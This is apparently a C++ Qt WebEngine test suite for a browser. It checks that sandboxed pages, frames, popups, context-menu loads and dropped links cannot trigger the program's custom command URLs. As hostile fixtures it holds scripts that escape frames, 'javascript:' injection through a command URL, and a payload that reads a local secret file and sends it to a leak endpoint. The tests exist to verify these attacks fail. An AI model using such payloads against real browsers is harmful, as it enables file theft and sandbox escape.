// Who may start a command, judged against the real engine: every kind of initiator a page
// can bring about (sandboxed pages and frames, opaque and inherited origins, the engine's own
// context-menu loads, new windows) ends with no command run, no request to its target and
// no window left; the user, the program and the library's pages still run them.
#include <QDir>
#include <QFile>
#include <QMimeData>
#include <QTest>
#include <QWebEngineContextMenuRequest>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <functional>

#include "browser/program/Module1.h"
#include "tests/support/WebWindowFixture.h"

using namespace tw::browser;

namespace {

class CommandInitiators : public WebWindowFixture {
protected:
    void SetUp() override {
        StartupFixture::SetUp();
        // Were it to run, the main view would ask the server for /target.
        command = "tic:nav.main(" + server.url("/target") + ")";
        server.page("/target", "Target");
        const QString go = "location.href='" + command + "'";
        // Later than the load, so that the engine does not take it for a redirect.
        const QString later = "setTimeout(function(){" + go + "}, 200)";
        sandboxed("/sandboxed-script", "<script>" + later + "</script>");
        sandboxed("/sandboxed-form",
                  "<form id=f method=get action='" + command +
                      "'></form><script>document.getElementById('f').submit()</script>");
        sandboxed("/sandboxed-link", "<a id=l target=_top href='" + command +
                                         "'>x</a><script>document.getElementById('l').click()"
                                         "</script>");
        server.page(
            "/steers-top", "Frame",
            "<script>setTimeout(function(){top.location.href='" + command + "'}, 200)</script>");
        server.page("/sandboxed-frame", "Hostile",
                    "<iframe sandbox='allow-scripts allow-top-navigation' "
                    "src='/steers-top'></iframe>");
        server.page("/sandboxed-srcdoc", "Hostile",
                    "<iframe sandbox='allow-scripts allow-top-navigation' srcdoc=\"<script>"
                    "setTimeout(function(){top.location.href=&#39;" +
                        command + "&#39;}, 200)</script>\"></iframe>");
        server.page("/data-frame", "Hostile",
                    "<iframe src=\"data:text/html,<script>setTimeout(function(){top.location."
                    "href='" +
                        command + "'}, 200)</script>\"></iframe>");
        server.page("/blank-frame", "Hostile",
                    "<iframe id=f src='about:blank'></iframe><script>setTimeout(function(){"
                    "document.getElementById('f').contentWindow.eval(\"top.location.href='" +
                        command + "'\")}, 200)</script>");
        server.page("/blank-popup", "Hostile",
                    "<script>var w = window.open(''); setTimeout(function(){w.eval(\"opener."
                    "location.href='" +
                        command + "'\")}, 200)</script>");
        server.page("/link", "Link",
                    "<a href='" + command +
                        "' style='position:fixed;left:0;top:0;width:100%;height:100%'>x</a>");
        startWindow();
    }

    void sandboxed(const QString& path, const QString& body) {
        tw::test::LocalHttpServer::Response page;
        page.headers =
            "Content-Security-Policy: sandbox allow-scripts allow-top-navigation allow-forms\r\n";
        page.body = ("<title>Sandboxed</title>" + body).toUtf8();
        server.route(path, page);
    }

    QWidget* surface() { return window->web1()->view()->focusProxy(); }

    void closeOtherWindows() {
        while (frmBrowser::loadedWindows().size() > 1) {
            frmBrowser::loadedWindows().back()->close();
            settle(200);
        }
    }

    QString command;
};

}  // namespace

TEST_F(CommandInitiators, NoKindOfPageInitiatorRunsACommand) {
    module1().allowPopups = true;
    const char* const pages[] = {"/sandboxed-script", "/sandboxed-form",   "/sandboxed-link",
                                 "/sandboxed-frame",  "/sandboxed-srcdoc", "/data-frame",
                                 "/blank-frame",      "/blank-popup"};
    for (const char* path : pages) {
        window->navigate(server.url(path));
        settle(1200);
        EXPECT_TRUE(dialogs->messages().isEmpty()) << path;
        EXPECT_FALSE(server.requests().contains("/target")) << path;
        dialogs->clear();
        closeOtherWindows();
    }

    // A document of no origin that the program opened: its own navigation is still the page's.
    window->navigate("data:text/html,<script>setTimeout(function(){location.href='" + command +
                     "'}, 200)</script>");
    settle(1200);
    EXPECT_FALSE(server.requests().contains("/target"));
}

TEST_F(CommandInitiators, NewWindowsForACommandOpenNothing) {
    struct Case {
        const char* how;
        std::function<void()> open;
    };
    const Case cases[] = {
        {"ctrl+click",
         [&] {
             QTest::mouseClick(surface(), Qt::LeftButton, Qt::ControlModifier,
                               surface()->rect().center());
         }},
        {"middle click",
         [&] { QTest::mouseClick(surface(), Qt::MiddleButton, {}, surface()->rect().center()); }},
        {"context menu, new window",
         [&] { window->web1()->page()->triggerAction(QWebEnginePage::OpenLinkInNewWindow); }},
        {"context menu, new tab",
         [&] { window->web1()->page()->triggerAction(QWebEnginePage::OpenLinkInNewTab); }},
    };
    for (const Case& c : cases) {
        ASSERT_TRUE(go(server.url("/link")));
        // The context menu's commands act on the link under the last right click.
        QTest::mouseClick(surface(), Qt::RightButton, {}, surface()->rect().center());
        ASSERT_TRUE(waitFor([&] {
            const auto* request = window->web1()->view()->lastContextMenuRequest();
            return request && request->linkUrl().scheme() == "tic";
        })) << c.how;
        for (QWidget* menu : QApplication::topLevelWidgets()) {
            if (menu->inherits("QMenu")) menu->close();
        }
        c.open();
        settle(1200);
        EXPECT_TRUE(dialogs->messages().isEmpty()) << c.how;
        EXPECT_FALSE(server.requests().contains("/target")) << c.how;
        EXPECT_EQ(frmBrowser::loadedWindows().size(), 1u) << c.how;
        closeOtherWindows();
    }
}

TEST_F(CommandInitiators, TheUserAndTheProgramStillRunCommands) {
    // Typed, with blanks, quotes and letters beyond ASCII, which the engine hands back encoded.
    window->navigate(QStringLiteral("tic:msg.display(Grüße \"aus\" Köln)"));
    ASSERT_TRUE(waitFor([&] { return !dialogs->messages().isEmpty(); }));
    EXPECT_EQ(dialogs->messages().front().text, QStringLiteral("grüße \"aus\" köln"));

    // The program's command, once: the same address from a sandboxed page afterwards is not.
    dialogs->clear();
    window->navigate(command);
    ASSERT_TRUE(waitFor([&] { return server.requests().contains("/target"); }));
    ASSERT_TRUE(waitFor([&] { return window->currentAddress() == server.url("/target"); }));
    const qsizetype targets = server.requests().count("/target");
    window->navigate(server.url("/sandboxed-script"));
    settle(1200);
    EXPECT_EQ(server.requests().count("/target"), targets);
}

TEST_F(CommandInitiators, ASandboxedPageCannotReachTheUsersFiles) {
    QFile secret(QDir::homePath() + "/secret.txt");
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write("TOPSECRET");
    secret.close();
    const QString leak = "fetch('" + QUrl::fromLocalFile(secret.fileName()).toString() +
                         "').then(function(r){return r.text()}).then(function(t){fetch('" +
                         server.url("/leak?") + "'+t)}, function(){fetch('" +
                         server.url("/refused") + "')})";

    // The chain: a library page into the side panel, then script run inside it.
    sandboxed("/chain",
              "<script>setTimeout(function(){location.href='ticsurfto:about:blank'}, "
              "200); setTimeout(function(){location.href='ticsurfto:javascript:" +
                  QString(leak).replace("'", "%27") + "'}, 900)</script>");
    window->navigate(server.url("/chain"));
    settle(2500);

    // The user's own commands load no script into the side panel either.
    // (One at a time: a navigation started before the last one ended replaces it.)
    for (const QString& typed : {"ticsurfto:javascript:fetch('" + server.url("/ran") + "')",
                                 "tic:nav.side(javascript:fetch('" + server.url("/ran") + "'))",
                                 "tic:nav.main( JavaScript:fetch('" + server.url("/ran") + "'))"}) {
        window->navigate(typed);
        settle(800);
    }

    // And a library page itself reads no file.
    ASSERT_TRUE(go("res://tw30plus.dll/gohome.htm"));
    window->web1()->page()->runJavaScript(leak);
    const bool refused = waitFor([&] { return server.requests().contains("/refused"); });
    EXPECT_TRUE(refused) << server.requests().join(' ').toStdString();

    for (const QString& request : server.requests()) {
        EXPECT_FALSE(request.startsWith("/leak")) << request.toStdString();
        EXPECT_NE(request, "/ran");
    }
}

TEST_F(CommandInitiators, ACommandLinkDroppedOnThePageRunsNothing) {
    // The engine loads a dropped link itself, with no initiator: it may come from any page.
    ASSERT_TRUE(go(server.url("/target")));
    QWidget* view = window->web1()->view();
    QMimeData mime;
    mime.setUrls({QUrl(command)});
    mime.setText(command);
    const QPoint at = view->rect().center();
    const Qt::DropActions actions = Qt::CopyAction | Qt::LinkAction;
    QDragEnterEvent enter(at, actions, &mime, Qt::LeftButton, {});
    QApplication::sendEvent(view, &enter);
    settle(200);
    QDragMoveEvent move(at, actions, &mime, Qt::LeftButton, {});
    QApplication::sendEvent(view, &move);
    settle(200);
    QDropEvent drop(QPointF(at), actions, &mime, Qt::LeftButton, {});
    QApplication::sendEvent(view, &drop);
    settle(1500);
    EXPECT_TRUE(dialogs->messages().isEmpty());
    EXPECT_EQ(server.requests().count("/target"), 1);
}
